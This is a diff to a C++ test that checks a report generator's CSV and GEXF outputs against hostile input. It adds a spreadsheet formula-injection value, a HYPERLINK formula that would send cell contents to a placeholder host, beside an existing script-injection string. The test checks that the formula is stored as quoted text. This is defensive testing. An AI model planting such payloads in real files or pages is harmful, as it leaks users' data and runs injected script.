@@ -19,6 +19,7 @@
 #include "report/Carte.h"
 #include "report/Images.h"
 #include "report/Rapport.h"
+#include "site/Csv.h"
 #include "tests/support/ContenuFichiers.h"
 #include "tests/support/DossierTemporaire.h"
 #include "zones/Inspecteur.h"
@@ -260,11 +261,13 @@ TEST(RapportHostile, MarkupQuotesAndBadBytesStayInsideEveryFile) {
     etat->URLs[1] = "</script><script>alert(1)</script>";
     etat->URLs[2] = "a\"b,c\nd";
     etat->URLs[16] = std::string("bad\xff\xfe utf8 \x01 ctl & <x>");
+    // A table URL a spreadsheet would evaluate as a live link.
+    etat->URLs[3] = "=HYPERLINK(\"http://x.example/?\"&A1,\"open\")";
     etat->Liens(0, 1) = 2;
     etat->Liens(1, 1) = 16, etat->Liens(1, 2) = 1, etat->Liens(1, 3) = 2.5;
     etat->Liens(2, 1) = 16, etat->Liens(2, 2) = 2, etat->Liens(2, 3) = 1;
     for (int i = 1; i <= 50; ++i)
-        for (int j = 1; j <= 50; ++j) etat->Grille(i, j) = i <= 20 ? 1 : (j <= 25 ? 2 : 16);
+        for (int j = 1; j <= 50; ++j) etat->Grille(i, j) = i <= 10 ? 3 : i <= 20 ? 1 : (j <= 25 ? 2 : 16);
     Deroulement d;
     d.terminees = {"load", "mosaic"};
     const auto produits = Produits(*etat, d);
@@ -277,9 +280,13 @@ TEST(RapportHostile, MarkupQuotesAndBadBytesStayInsideEveryFile) {
     const auto cellules = LitCsv(*produits.at("cells.csv"));
     ASSERT_EQ(cellules.size(), 2501u);
     EXPECT_EQ(cellules[IndiceCellule(30, 1) + 1][3], "a\"b,c\nd");
+    // Written as text, and read back as the URL it is.
+    const std::string& formule = cellules[IndiceCellule(1, 1) + 1][3];
+    EXPECT_EQ(formule, "'=HYPERLINK(\"http://x.example/?\"&A1,\"open\")");
+    EXPECT_EQ(csv::SansGardeTableur(formule), etat->URLs[3]);
 
     const Gexf g = LitGexf(*produits.at("graph.gexf"));
-    ASSERT_EQ(g.noeuds.size(), 3u);
+    ASSERT_EQ(g.noeuds.size(), 4u);
     EXPECT_EQ(g.noeuds.at("1").at("url"), "</script><script>alert(1)</script>");
     EXPECT_EQ(g.noeuds.at("16").at("url"), "bad\xEF\xBF\xBD\xEF\xBF\xBD utf8 \xEF\xBF\xBD ctl & <x>");
     EXPECT_EQ(g.aretes.size(), 2u);
